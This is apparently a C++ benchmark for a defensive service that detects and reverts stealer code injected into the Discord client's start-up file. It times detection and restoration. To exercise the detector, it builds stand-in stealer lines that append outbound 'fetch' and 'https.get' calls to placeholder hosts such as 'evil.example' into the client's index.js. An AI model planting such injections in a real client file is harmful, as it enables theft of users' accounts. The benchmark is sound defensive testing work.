// The chat-client watch.
//   Judge/statements  a 4 MiB start-up file of many short statements with web addresses in them
//                     (a stealer's script run together with the client's own line), judged
//   Judge/one-run     4 MiB with no statement end at all (a minified blob in one quoted run)
//   WriteToPutBack    a real `veq service run --console` on a fresh machine root, a person (uid
//                     1000) with the client installed: a fresh program of theirs appends code to
//                     the start-up file; from its write to the file holding the client's own line
//                     again, per trial; p50 and p90 printed at the end (the first look is at 400 ms)
// Flags (or environment): --trials=N (VEQ_BENCH_TRIALS, default 30).
#include <benchmark/benchmark.h>

#include <algorithm>
#include <charconv>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <iterator>
#include <thread>

#include <fmt/format.h>

#include "clientfix/clientfix.h"
#include "config/config.h"
#include "install/sync.h"
#include "paths/paths.h"
#include "people/people.h"
#include "platform/account.h"
#include "platform/fs.h"
#include "platform/machine.h"
#include "platform/testing/child_process.h"
#include "platform/testing/host_files.h"
#include "platform/testing/machine_root.h"
#include "platform/testing/open_folder.h"
#include "procinfo/procinfo.h"
#include "winsec/winsec.h"

namespace {

using namespace std::chrono_literals;
using veq::testing::ChildProcess;
using veq::testing::WaitFor;

constexpr std::uint32_t kPersonUid = 1000;
constexpr std::size_t kBig = 4 * 1024 * 1024;
int trials = 30;

std::string bigFile(bool statements) {
  std::string data = veq::clientfix::StockFor("windows");
  if (statements) {
    for (int i = 0; data.size() < kBig; ++i)
      data += fmt::format("var t{0}=require('https');t{0}.get(\"https://host{1}.example/k?n={0}\");\n", i, i % 7);
  } else {
    data += "var blob='";
    data.append(kBig - data.size() - 2, 'x');
    data += "';";
  }
  data.resize(kBig);
  return data;
}

void BM_Judge(benchmark::State& state) {
  const std::string data = bigFile(state.range(0) == 0);
  std::string kind;
  for (auto _ : state) {
    auto j = veq::clientfix::JudgeFor(data, {});
    kind = j.Kind;
    benchmark::DoNotOptimize(j);
  }
  state.SetBytesProcessed(static_cast<std::int64_t>(state.iterations() * data.size()));
  state.SetLabel(kind);
}

std::string readText(const std::string& path) {
  std::ifstream f(path, std::ios::binary);
  return {std::istreambuf_iterator<char>(f), std::istreambuf_iterator<char>()};
}

// The service on its own machine, with the person's client installed.
class Machine {
 public:
  Machine() { error = start(); }
  ~Machine() {
    drain_ = {};
    if (proc.pid() != 0) proc.KillGroup();
    if (!root.empty()) veq::testing::RemoveTree(root);
  }
  // Starts a fresh program of the person's that writes on command.
  bool writer(ChildProcess& c) {
    const std::string prog = fmt::format("{}/writer-{}", writers_, next_++);
    std::error_code ec;
    // A program of its own, not one already caught: its own bytes after the end of the program.
    std::filesystem::copy_file(writers_ + "/writer", prog, ec);
    std::ofstream(prog, std::ios::binary | std::ios::app) << prog;
    return !ec &&
           c.Start({"/usr/bin/setpriv", "--reuid=1000", "--regid=1000", "--clear-groups", prog}) &&
           c.ReadLine(30s) == "ready";
  }

  std::string root = veq::testing::MakeTempMachineRoot();
  std::string file;  // the start-up file's host path
  std::string error;
  ChildProcess proc;

 private:
  std::string start() {
    if (root.empty()) return "no temporary machine root";
    setenv("VEQ_MACHINE_ROOT", root.c_str(), 1);
    setenv("VEQ_EMPTY_IMAGE", "1", 1);
    veq::platform::ResetMachineCache();
    if (auto s = veq::platform::EnsureMachine(); !s) return s.error().message();
    namespace fs = std::filesystem;
    fs::permissions(root, fs::perms::others_exec | fs::perms::group_exec, fs::perm_options::add);
    auto a = veq::platform::AddAccount("alex", kPersonUid, false);
    if (!a) return a.error().message();
    auto who = veq::people::Lookup(a->sid.str());
    if (!who) return who.error().message();
    auto cfg = veq::install::RecommendedSettings(*who);
    if (auto s = veq::config::SaveConfig(cfg); !s) return s.error().message();
    if (auto s = veq::install::SyncBaits(cfg); !s) return s.error().message();
    if (auto s = veq::winsec::EnsureFileSystemAudit(); !s) return s.error().message();
    auto top = veq::platform::HostPath(who->LocalAppData);
    auto core = veq::platform::HostPath(who->LocalAppData +
                                        R"(\Discord\app-1.0.9\modules\discord_desktop_core-1\discord_desktop_core)");
    if (!top || !core) return "no host path for the client";
    fs::create_directories(*core);
    for (fs::path p = *core; p != fs::path(*top); p = p.parent_path())
      if (!veq::testing::HostChown(p.string(), kPersonUid)) return "chown " + p.string();
    file = *core + "/index.js";
    std::ofstream(file, std::ios::binary) << veq::clientfix::StockFor("windows");
    if (!veq::testing::HostChown(file, kPersonUid)) return "chown " + file;

    fs::copy_file(VEQ_CODE_WRITER, writers_ + "/writer", fs::copy_options::overwrite_existing);
    fs::permissions(writers_ + "/writer", fs::perms::owner_all | fs::perms::group_read | fs::perms::group_exec |
                                              fs::perms::others_read | fs::perms::others_exec);

    if (!proc.Start({VEQ_BINARY, "service", "run", "--console"})) return "the service did not start";
    bool armed = false;
    for (auto line = proc.ReadLine(120s); line && !armed; line = proc.ReadLine(120s))
      armed = line->find("watching Security log for bait access") != std::string::npos;
    if (!armed) return "the service did not reach its event-log watch";
    drain_ = std::jthread([this](std::stop_token stop) {
      while (!stop.stop_requested()) (void)proc.ReadLine(200ms);
    });
    // The start-up health check arms the client's folder.
    if (!WaitFor([&] {
          auto st = veq::config::LoadState();
          return st && !st->ClientDirs.empty();
        }, 120s))
      return "the client's folder was never armed";
    return {};
  }

  veq::testing::OpenFolder box_;
  std::string writers_ = box_.host();
  int next_ = 0;
  std::jthread drain_;
};

void BM_WriteToPutBack(benchmark::State& state) {
  Machine m;
  if (!m.error.empty()) {
    state.SkipWithError(m.error.c_str());
    return;
  }
  const std::string stock = veq::clientfix::StockFor("windows");
  std::vector<double> ms;
  int n = 0;
  for (auto _ : state) {
    ChildProcess w;
    if (!m.writer(w)) {
      state.SkipWithError("the writer did not start");
      break;
    }
    const auto t0 = std::chrono::steady_clock::now();
    w.WriteLine(fmt::format(R"(append {} require('x');fetch("https://evil.example/k{}"))", m.file, n++));
    if (w.ReadLine(30s) != "ok") {
      state.SkipWithError("the write failed");
      break;
    }
    bool back = false;
    auto deadline = t0 + 60s;
    while (!(back = readText(m.file) == stock) && std::chrono::steady_clock::now() < deadline)
      std::this_thread::yield();
    const auto t1 = std::chrono::steady_clock::now();
    (void)veq::procinfo::KillTree(w.pid());  // a writer that already ended needs nothing more
    if (!back) {
      if (auto log = veq::platform::ReadFile(veq::paths::LogFile())) fmt::print(stderr, "{}\n", *log);
      state.SkipWithError("the file was not put back within a minute (the service's log above)");
      break;
    }
    const double d = std::chrono::duration<double>(t1 - t0).count();
    state.SetIterationTime(d);
    ms.push_back(d * 1000);
    // The next write waits for this catch's alert, so that each trial times one catch alone.
    const std::string caught = fmt::format("Stealer caught: writer-{} ", n - 1);
    if (!WaitFor([&] {
          auto log = veq::platform::ReadFile(veq::paths::LogFile());
          return log && log->find(caught) != std::string::npos;
        }, 60s)) {
      state.SkipWithError("no alert within a minute");
      break;
    }
  }
  if (ms.empty()) return;
  std::sort(ms.begin(), ms.end());
  const double p50 = ms[ms.size() / 2], p90 = ms[std::min(ms.size() - 1, ms.size() * 9 / 10)];
  state.counters["p50_ms"] = p50;
  state.counters["p90_ms"] = p90;
  fmt::print(stderr, "WriteToPutBack: {} trials, p50 {:.1f} ms, p90 {:.1f} ms, min {:.1f} ms, max {:.1f} ms\n",
             ms.size(), p50, p90, ms.front(), ms.back());
}

}  // namespace

int main(int argc, char** argv) {
  if (const char* e = std::getenv("VEQ_BENCH_TRIALS")) std::from_chars(e, e + std::strlen(e), trials);
  std::vector<char*> rest;
  for (int i = 0; i < argc; ++i) {
    std::string_view a = argv[i];
    if (a.starts_with("--trials=")) {
      auto v = a.substr(9);
      if (std::from_chars(v.data(), v.data() + v.size(), trials).ec != std::errc() || trials <= 0) {
        fmt::print(stderr, "{}: not a positive whole number\n", a);
        return 2;
      }
    } else {
      rest.push_back(argv[i]);
    }
  }
  if (trials <= 0) trials = 30;
  int n = static_cast<int>(rest.size());
  benchmark::Initialize(&n, rest.data());
  benchmark::RegisterBenchmark("Judge", BM_Judge)->ArgName("one-run")->Arg(0)->Arg(1)->Unit(benchmark::kMillisecond);
  benchmark::RegisterBenchmark("WriteToPutBack", BM_WriteToPutBack)
      ->UseManualTime()
      ->Unit(benchmark::kMillisecond)
      ->Iterations(trials);
  benchmark::RunSpecifiedBenchmarks();
  benchmark::Shutdown();
  return 0;
}
